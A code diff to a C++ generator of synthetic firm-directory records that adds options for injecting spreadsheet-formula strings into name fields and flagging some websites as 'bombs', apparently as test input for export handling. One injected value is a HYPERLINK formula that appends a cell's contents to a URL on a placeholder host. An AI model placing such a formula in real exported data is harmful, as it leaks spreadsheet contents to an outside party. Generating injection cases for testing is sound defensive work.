@@ -700,6 +700,22 @@ TFirmInfo TDirectory::Firm(int index) const {
     if (ar.Chance(0.01))
         f.Lat = std::round(f.Lat); // a coordinate without a fraction
 
+    if (Opt.FormulaNameRate > 0) {
+        TRng fr = TRng::For(Opt.Seed, uint64_t(index), kName, 0xF0);
+        if (fr.Chance(Opt.FormulaNameRate)) {
+            // What a spreadsheet would take for a formula: evaluated, or a live link.
+            static const char* formulas[] = {"=1+2", "+7 (383) 000-00-00", "-10% на всё", "@SUM(1+1)",
+                                             "=HYPERLINK(\"http://x.localhost/?leak=\"&A1,\"click\")"};
+            auto pick = [&fr] { return std::string(formulas[fr.Below(int(std::size(formulas)))]); };
+            f.Primary = pick();
+            f.Extension = pick();
+            f.Name = f.Primary + ", " + f.Extension;
+            f.OwnBranch = false;
+            f.BuildingName.clear();
+            f.GeometryName = pick();
+        }
+    }
+
     // Administrative divisions, in every shape the card extraction tells apart
     std::vector<std::string> settlements;
     for (const char* s : {"Бердск", "Кольцово", "Зеленоград", "Пушкин", "Мерефа", "Кант"})
@@ -818,6 +834,9 @@ TFirmInfo TDirectory::Firm(int index) const {
         if (sr.Chance(0.05))
             c.Comment = "интернет-магазин";
         webs.push_back(c);
+        if (Opt.SiteBombRate > 0)
+            site.Bombs =
+                TRng::For(Opt.Seed, uint64_t(index), kSites, 0xB0B + uint64_t(s)).Chance(Opt.SiteBombRate);
         f.Sites.push_back(site);
     }
     struct TSocial {
